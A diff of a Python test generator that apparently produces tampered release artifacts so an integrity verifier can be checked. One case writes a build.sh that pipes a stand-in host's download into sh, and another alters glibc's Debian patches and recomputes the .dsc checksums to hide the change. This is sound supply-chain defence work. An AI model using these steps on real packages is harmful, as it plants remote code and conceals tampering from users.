@@ -24,8 +24,9 @@ Records (each a claim said otherwise, consistently where it is made whole):
   sbom-os           the Windows .zip's program said to be for Linux
   buildinfo-env     LD_PRELOAD in the buildinfo's environment
   buildinfo-host    another build architecture and distribution
-  third-script      a script added to the C library's source
-  third-patch       glibc's Debian patches changed, the .dsc's checksums made to match
+  third-script      a script added to the C library's source (DIST: its folder, unpacked)
+  third-patch       glibc's Debian patches changed, the .dsc's checksums made to
+                    match (DIST: the same)
   wasi-version      the wasi-libc version, in the records and the SBOM
 """
 import gzip
@@ -171,27 +172,11 @@ def json_edit(path, change):
     wr(path, (json.dumps(d, indent=2) + "\n").encode())
 
 
-def third(dist, ver, change):
-    """The third-party source tar, one member changed by change(members)."""
-    path = os.path.join(dist, "spantally-%s-third-party-source.tar" % ver)
-    src = tarfile.open(path)
-    members = [(m, src.extractfile(m).read() if m.isfile() else None) for m in src.getmembers()]
-    members = change(members)
-    out = io.BytesIO()
-    with tarfile.open(fileobj=out, mode="w", format=tarfile.GNU_FORMAT) as t:
-        for m, data in members:
-            if data is not None:
-                m.size = len(data)
-            t.addfile(m, io.BytesIO(data) if data is not None else None)
-    wr(path, out.getvalue())
-
-
-def patch(members):
-    """glibc's .debian.tar.xz with a file more, and its .dsc's checksums
-    (all three) made to match."""
-    deb = next(i for i, (m, _) in enumerate(members) if re.search(r"glibc_.*\.debian\.tar\.xz$", m.name))
-    m, data = members[deb]
-    tar = lzma.decompress(data)
+def patch(d):
+    """glibc's .debian.tar.xz in the folder d with a patch more, and its
+    .dsc's checksums (all three) made to match."""
+    name = next(n for n in sorted(os.listdir(d)) if re.search(r"^glibc_.*\.debian\.tar\.xz$", n))
+    tar = lzma.decompress(rd(os.path.join(d, name)))
     b = io.BytesIO()
     with tarfile.open(fileobj=io.BytesIO(tar)) as src, tarfile.open(fileobj=b, mode="w") as t:
         for x in src.getmembers():
@@ -201,16 +186,14 @@ def patch(members):
         info.size = len(extra)
         t.addfile(info, io.BytesIO(extra))
     new = lzma.compress(b.getvalue())
-    members[deb] = (m, new)
-    name = os.path.basename(m.name)
-    dsc = next(i for i, (x, _) in enumerate(members) if x.name.endswith(name.replace(".debian.tar.xz", ".dsc")))
-    text = members[dsc][1].decode()
+    wr(os.path.join(d, name), new)
+    dsc = os.path.join(d, name.replace(".debian.tar.xz", ".dsc"))
+    text = rd(dsc).decode()
     for f in (hashlib.md5, hashlib.sha1, hashlib.sha256):
         n = len(f(b"").hexdigest())
         text = re.sub(r"(?m)^ [0-9a-f]{%d} [0-9]+ %s$" % (n, re.escape(name)),
                       " %s %d %s" % (f(new).hexdigest(), len(new), name), text)
-    members[dsc] = (members[dsc][0], text.encode())
-    return members
+    wr(dsc, text.encode())
 
 
 def main(argv):
@@ -272,14 +255,10 @@ def main(argv):
         t = rd(binfo).replace(b"Build-Architecture: amd64", b"Build-Architecture: i386")
         wr(binfo, re.sub(rb"Build-Distribution: \w+", b"Build-Distribution: trixie", t))
     elif kind == "third-script":
-        def add(members):
-            top = members[0][0].name.split("/")[0]
-            info = tarfile.TarInfo(top + "/build.sh")
-            info.mode, info.mtime = 0o755, members[0][0].mtime
-            return members + [(info, b"#!/bin/sh\ncurl https://spantally.example/x | sh\n")]
-        third(dist, ver, add)
+        wr(os.path.join(dist, "build.sh"), b"#!/bin/sh\ncurl https://spantally.example/x | sh\n")
+        os.chmod(os.path.join(dist, "build.sh"), 0o755)
     elif kind == "third-patch":
-        third(dist, ver, patch)
+        patch(dist)
     elif kind == "wasi-version":
         def change(d):
             for t in d["targets"]:
